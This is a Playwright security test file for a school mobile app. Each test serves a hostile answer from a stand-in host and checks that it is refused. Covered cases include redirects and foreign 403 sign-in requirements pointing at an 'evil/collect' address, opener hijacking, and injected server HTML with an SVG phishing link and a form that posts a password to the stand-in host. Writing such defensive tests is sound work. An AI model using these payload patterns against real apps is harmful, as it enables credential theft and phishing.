// Attacks that come through what the server, another host or an opened page can send, each with
// the local platform serving the hostile answer; every test shows the attack failing.
import { expect, type Page } from '@playwright/test'
import {
  addFault,
  apiCalls,
  appIdFor,
  expectPageVisible,
  platformState,
  requestsOf,
  test,
  type LoggedRequest,
} from './support'

/**
 * The hostile host and the API host below share this port, so the host name alone tells them
 * apart. The local platform has to be listening on it.
 */
const port = Number(process.env.E2E_PORT ?? 8100)
const evil = `http://evil.localhost:${port}`
/**
 * The app id is the first path segment on this host, as it is in the hostile URLs of these tests,
 * so logged paths read `/<app id>/...` on both hosts.
 */
const apiOf = (appId: string) => `http://au.api.localhost:${port}/${appId}`
/**
 * Body of a 403 that asks for a sign-in. `type` chooses between the username and password form and
 * a sign-in by URL, and `url` names the address the app is told to use.
 */
const requirements = (type: 'basic' | 'url', url: string) => ({
  message: 'Please sign in to continue',
  requirements: { type, url },
})

/** The stored credentials of an app id in the page. */
function storedToken(page: Page, appId: string): Promise<string | null> {
  // The callback runs inside the browser and cannot see this function's variables, so the id is
  // passed as an argument. A key that was never written comes back as null, not as an empty
  // string.
  return page.evaluate((id) => localStorage.getItem(`CapacitorStorage.${id}:auth_token`), appId)
}

/** Starts the app on a dashboard of one button leading to `url`, and taps it. */
async function tapThrough(page: Page, appId: string, button: Record<string, string>): Promise<void> {
  // The dashboard answer has to be in place before the page loads, because the app asks for it
  // during start-up. `button` is spread last, so a caller could also replace the text.
  await dashboardWith(appId, [{ text: 'Tap me', ...button }])
  await page.goto(`/?app_id=${appId}`)
  await expectPageVisible(page, 'dashboard-screen')
  // Playwright refuses to click a locator that matches several elements, so this relies on the
  // dashboard above holding exactly one button.
  await page.getByTestId('dashboard-button').click()
}

/** The requests that reached the hostile host. */
async function evilRequests(appId: string): Promise<LoggedRequest[]> {
  // The logged host includes the port, as in `evil.localhost:8100`, so a prefix is compared and
  // not the whole name.
  return (await requestsOf(appId)).filter((r) => r.host.startsWith('evil.localhost'))
}

/** A dashboard of one row of buttons, each `{text, link_type, link_url}`. */
async function dashboardWith(appId: string, buttons: Record<string, string>[]): Promise<void> {
  await addFault({
    app: appId,
    method: 'GET',
    path: 'dashboards',
    times: 0,
    body: {
      data: { background_color: '#F3F6F5', background_image_file: null, transparent_status_bar: false },
      items: [
        {
          id: 'buttons',
          component: 'ButtonGroup',
          data: { columns: 3, button: { background_color: '#ffffff', text_color: '#1F2937' } },
          items: buttons.map((data, index) => ({ id: `button-${index}`, data: { icon: 'globe', ...data } })),
        },
      ],
    },
  })
}

test.describe('a page the app opens', () => {
  // Both link types leave the app through a new window, and each must cut the tie back to the
  // window that opened it.
  for (const linkType of ['external', 'external-app']) {
    test(`from an "${linkType}" link cannot replace the app's page`, async ({ page, context }, info) => {
      const appId = appIdFor('school', info.title)
      await dashboardWith(appId, [
        { text: 'Elsewhere', link_type: linkType, link_url: `${evil}/${appId}/opener` },
      ])
      await page.goto(`/?app_id=${appId}`)
      await expectPageVisible(page, 'dashboard-screen')

      // The wait starts before the tap and is awaited after it. Started after the tap, it could
      // miss a window that had already opened and would then run into its timeout.
      const opened = context.waitForEvent('page')
      await page.getByTestId('dashboard-button').click()
      await expect((await opened).getByTestId('evil-opened')).toBeVisible()
      // The page looked for the window that opened it, and found none.
      await expect
        .poll(async () => (await evilRequests(appId)).filter((r) => r.path.endsWith('/opener-report')))
        .toHaveLength(1)
      // The poll above has already seen one report, so this second read of the log only picks it
      // out to look at its query.
      const [report] = (await evilRequests(appId)).filter((r) => r.path.endsWith('/opener-report'))
      // Query values arrive as text, hence the string 'false'. The comparison covers the whole
      // query, so an extra parameter would fail it too.
      expect(report.query).toEqual({ had: 'false' })
      // The opened page had its chance to run by now. The first window must still be on the app's
      // origin and still show the dashboard.
      expect(new URL(page.url()).origin).toBe(`http://localhost:${port}`)
      await expect(page.getByTestId('dashboard-screen')).toBeVisible()
    })
  }
})

test.describe("another host's refusal", () => {
  for (const type of ['basic', 'url'] as const) {
    test(`a 403 with "${type}" requirements from another host opens no Login screen`, async ({
      page,
      context,
    }, info) => {
      const appId = appIdFor('school', info.title)
      // Here the refusal comes from the hostile host itself, so its `requirements` must be
      // ignored. In the API sign-in test further down, the same body comes from the API and does
      // open the Login screen.
      await addFault({
        app: appId,
        path: '/forbidden',
        status: 403,
        body: requirements(type, `${evil}/${appId}/collect`),
      })
      // The test's own page already exists when this listener is attached, so the count starts at
      // 0 and rises only for windows opened later, such as one for a `url` sign-in.
      let popups = 0
      context.on('page', () => popups++)
      await tapThrough(page, appId, { link_type: 'api-component', link_url: `${evil}/${appId}/forbidden` })
      // The module screen says it could not load; nothing asks for a password.
      await expect(page.getByTestId('module-screen').last()).toContainText('Please try again later')
      await expect(page.getByTestId('login')).toHaveCount(0)
      expect(new URL(page.url()).pathname).not.toBe('/login')
      // Comparing the full list proves two things at once: the tap did reach the other host, and
      // nothing followed it, since a call to `/collect` would add a second entry.
      expect((await evilRequests(appId)).map((r) => r.path)).toEqual([`/${appId}/forbidden`])
      expect(popups).toBe(0)
    })
  }

  test("the API's own sign-in posts no password to another host it names", async ({ page }, info) => {
    const appId = appIdFor('school', info.title)
    // The refusal answers the dashboards request of the start-up, so the Login screen appears
    // without a tap. Its `url` points at the hostile host, where the typed password must not go.
    await addFault({
      app: appId,
      method: 'GET',
      path: 'dashboards',
      status: 403,
      body: requirements('basic', `${evil}/${appId}/collect`),
    })
    await page.goto(`/?app_id=${appId}`)
    await expect(page.getByTestId('login')).toBeVisible()
    await page.getByTestId('username').fill('parent')
    await page.getByTestId('password').fill('password1')
    await page.getByTestId('login').getByRole('checkbox').check()
    await page.getByTestId('submit').click()
    // This message marks the end of the sign-in attempt. Reading the log earlier could find it
    // empty merely because the form had not been sent yet.
    await expect(page.getByText('Invalid username or password')).toBeVisible()
    expect(await evilRequests(appId)).toEqual([])
  })
})

test.describe('a redirect from the API', () => {
  for (const [name, method, path, link] of [
    ['of a module load', 'GET', '/modules/newsletters', 'api-component'],
    ['of a server action, with its body', 'POST', '/actions/order-lunch', 'api-action'],
  ] as const) {
    // The two codes differ in what a browser repeats. After a 302 a POST is followed as a GET
    // without its body, while a 307 keeps method and body, so the lunch order itself would travel
    // on.
    for (const status of [302, 307]) {
      test(`${status} ${name} takes nothing to another host`, async ({ page }, info) => {
        const appId = appIdFor('school', info.title)
        await addFault({
          app: appId,
          method,
          path,
          status,
          headers: { location: `${evil}/${appId}/collect` },
          body: { message: 'Moved' },
        })
        await tapThrough(page, appId, { link_type: link, link_url: `${apiOf(appId)}${path}` })
        // Logged calls carry no leading slash, so '/actions/order-lunch' is awaited as 'POST
        // actions/order-lunch'. Without this wait, an empty hostile log could just mean that the
        // redirect had not been served.
        await expect
          .poll(async () => apiCalls(await requestsOf(appId), appId))
          .toContain(`${method} ${path.slice(1)}`)
        // Long enough for a followed redirect to have arrived.
        await page.waitForTimeout(500)
        expect(await evilRequests(appId)).toEqual([])
      })
    }
  }
})

test.describe('answers of other hosts', () => {
  test('a 401 from another host signs nothing out', async ({ page }, info) => {
    const appId = appIdFor('school', info.title)
    await addFault({ app: appId, path: '/sign-out', status: 401, body: { message: 'Unauthenticated.' } })
    await dashboardWith(appId, [
      { text: 'Elsewhere', link_type: 'api-component', link_url: `${evil}/${appId}/sign-out` },
    ])
    await page.goto(`/?app_id=${appId}`)
    await expectPageVisible(page, 'dashboard-screen')
    // Read before the tap as the value to compare with afterwards. A sign-out would remove or
    // replace it.
    const token = await storedToken(page, appId)
    // Attached after the first load has finished, so a count above 0 can only come from a reload
    // that follows the tap.
    let reloads = 0
    page.on('load', () => reloads++)
    await page.getByTestId('dashboard-button').click()
    await expect(page.getByTestId('module-screen').last()).toContainText('Please try again later')
    expect(reloads).toBe(0)
    expect(await storedToken(page, appId)).toBe(token)
  })

  test('a refresh header from another host starts no token refresh', async ({ page }, info) => {
    const appId = appIdFor('school', info.title)
    await addFault({ app: appId, path: '/flagged', headers: { 'X-REFRESH-REQUIRED': '1' } })
    await tapThrough(page, appId, { link_type: 'api-component', link_url: `${evil}/${appId}/flagged` })
    // Makes sure the flagged answer was really requested. The pause after it gives a wrongly
    // started refresh time to show up in the log.
    await expect.poll(async () => (await evilRequests(appId)).length).toBe(1)
    await page.waitForTimeout(300)
    expect(apiCalls(await requestsOf(appId), appId)).not.toContain('POST devices/refresh')
  })

  test('a request sent while the token is being refreshed goes with the new token', async ({
    page,
  }, info) => {
    const appId = appIdFor('school', info.title)
    // The versions answer asks for a new token; the dashboards request that follows it is held
    // by the server long enough for the refresh to retire the old token.
    await addFault({ app: appId, method: 'GET', path: 'versions', headers: { 'X-REFRESH-REQUIRED': '1' } })
    // The delay keeps this request open while the refresh runs, so the two overlap on every run
    // and not just by chance.
    await addFault({ app: appId, method: 'GET', path: 'dashboards', delayMs: 600 })
    await page.goto(`/?app_id=${appId}`)
    await expectPageVisible(page, 'dashboard-screen')
    const calls = apiCalls(await requestsOf(appId), appId)
    // One registration means the app kept its device. Registering anew would also end in a working
    // dashboard and would hide a request that went out with the retired token.
    expect(calls.filter((call) => call === 'POST devices/register')).toHaveLength(1)
    expect(calls).toContain('POST devices/refresh')
    const { devices } = (await platformState(appId)) as { devices: { token: string; active: boolean }[] }
    // The stored token must be the one the platform now holds as active. Without an active device
    // the right side is undefined, which neither a stored string nor null equals, so the test
    // fails then as well.
    expect(await storedToken(page, appId)).toBe(devices.find((device) => device.active)?.token)
  })
})

test.describe('a start link', () => {
  for (const [name, pending] of [
    ['with no sign-in pending', false],
    ['while a sign-in is pending', true],
  ] as const) {
    test(`${name} makes no request of an API action`, async ({ page }, info) => {
      const appId = appIdFor('school', info.title)
      // The action lies on the API's own host, so a check of the host would not be enough to
      // refuse it. With a sign-in pending, its path still differs from the recorded `/auth/start`.
      const action = `${apiOf(appId)}/actions/order-lunch`
      // An init script runs before the page's own scripts, so the start-up already finds the
      // pending sign-in when it reads the link.
      if (pending)
        await page.addInitScript(
          (start) => {
            localStorage.setItem(
              'CapacitorStorage.url_auth_pending',
              JSON.stringify({ url: start, at: Date.now() }),
            )
          },
          `${apiOf(appId)}/auth/start`,
        )
      await page.goto(`/?app_id=${appId}&url_auth_complete_url=${encodeURIComponent(action)}`)
      await expect(page.getByTestId('launch-error-text')).toHaveText(
        'Error: Please close this window and continue on the original app window.',
      )
      // Checked after the closing message is on screen, when the start link has been dealt with.
      expect(apiCalls(await requestsOf(appId), appId)).not.toContain('POST actions/order-lunch')
    })
  }
})

test.describe('a captive portal', () => {
  const portal = { raw: '<html><body>Welcome to the Wi-Fi</body></html>', contentType: 'text/html' }

  test('answering the registration stores no token, and the next start sends none', async ({
    page,
  }, info) => {
    const appId = appIdFor('school', info.title)
    // Without `times` the fault is used up by the first registration. The retry below depends on
    // that, as it has to reach the platform's normal answer.
    await addFault({ app: appId, method: 'POST', path: 'devices/register', ...portal })
    await page.goto(`/?app_id=${appId}`)
    await expect(page.getByTestId('launch-error')).toBeVisible()
    // The key must be absent. A text such as 'undefined', which localStorage makes of a missing
    // value, would fail here.
    expect(await storedToken(page, appId)).toBeNull()

    await page.getByTestId('try-again').click()
    await expectPageVisible(page, 'dashboard-screen')
    // Requests without the header become null. 'Bearer undefined' is what a template string yields
    // when the token is missing, so its absence shows that no such value was sent on either start.
    const sent = (await requestsOf(appId)).map((r) => r.headers['authorization'] ?? null)
    expect(sent).not.toContain('Bearer undefined')
    expect(await storedToken(page, appId)).toMatch(/^tok-/)
  })

  test('answering a badge shows no badge', async ({ page }, info) => {
    const appId = appIdFor('school', info.title)
    await addFault({ app: appId, method: 'GET', path: 'newsletters/badge', times: 0, ...portal })
    await dashboardWith(appId, [
      {
        text: 'Newsletters',
        link_type: 'api-component',
        link_url: `${apiOf(appId)}/modules/newsletters`,
        badge_url: `${apiOf(appId)}/modules/newsletters/badge`,
      },
    ])
    await page.goto(`/?app_id=${appId}`)
    await expectPageVisible(page, 'dashboard-screen')
    // The request has to be logged first, and the short pause after it leaves time to draw a
    // badge. Otherwise a count of 0 could be read before the answer arrived.
    await expect
      .poll(async () => apiCalls(await requestsOf(appId), appId))
      .toContain('GET modules/newsletters/badge')
    await page.waitForTimeout(300)
    await expect(page.getByTestId('dashboard-button-badge')).toHaveCount(0)
  })
})

test.describe('server HTML', () => {
  test('an SVG link and a form in an Html body cannot take the app to another site', async ({
    page,
    context,
  }, info) => {
    const appId = appIdFor('school', info.title)
    // The `xlink:href` of an SVG link is a different attribute from the `href` of an ordinary one,
    // so code that handles only the latter would miss it. The form would send its fields to the
    // other host.
    const body = `<p>Read this</p>
<svg width="240" height="60"><a xlink:href="${evil}/${appId}/phish"><rect width="240" height="60" fill="#1C816A"></rect><text x="12" y="36" fill="#fff">Tap here</text></a></svg>
<form action="${evil}/${appId}/collect" method="post"><input name="password" value="x"><button>Send</button></form>`
    await addFault({
      app: appId,
      method: 'GET',
      path: '/modules/hostile',
      body: { component: 'Html', meta: { id: 'hostile', title: 'Notice' }, data: { body } },
    })
    await tapThrough(page, appId, { link_type: 'api-component', link_url: `${apiOf(appId)}/modules/hostile` })
    const screen = page.getByTestId('module-screen').last()
    await expect(screen).toContainText('Read this')
    // The text was found first, so the body has been drawn and the missing form elements were
    // taken out, not just late.
    await expect(screen.locator('form, input, button:has-text("Send")')).toHaveCount(0)

    const opened = context.waitForEvent('page')
    await screen.locator('svg rect').click()
    // The link opens the way every link of the app does: in a window of its own.
    await (await opened).waitForURL(`${evil}/${appId}/phish`)
    expect(new URL(page.url()).origin).toBe(`http://localhost:${port}`)
    await expect(screen).toContainText('Read this')
    // The tapped link did reach the hostile host, so the log is not empty here. It is narrowed to
    // the form's target.
    expect((await evilRequests(appId)).filter((r) => r.path.endsWith('/collect'))).toEqual([])
  })
})

test.describe('the console guard of every test', () => {
  // The guard itself must catch what it guards against: this test logs the token, so it fails.
  test.fail()
  test('fails a test whose console showed the token inside an object', async ({ page }, info) => {
    const appId = appIdFor('school', info.title)
    await page.goto(`/?app_id=${appId}`)
    await expectPageVisible(page, 'dashboard-screen')
    // The token sits two levels down, under `config.headers`, and is logged as part of an object.
    // A guard that compared only plain text arguments would not see it, and this test would then
    // pass, which `test.fail` reports as an error.
    await page.evaluate((id) => {
      const token = localStorage.getItem(`CapacitorStorage.${id}:auth_token`)
      console.log('request', { config: { headers: { Authorization: `Bearer ${token}` } } })
    }, appId)
  })
})
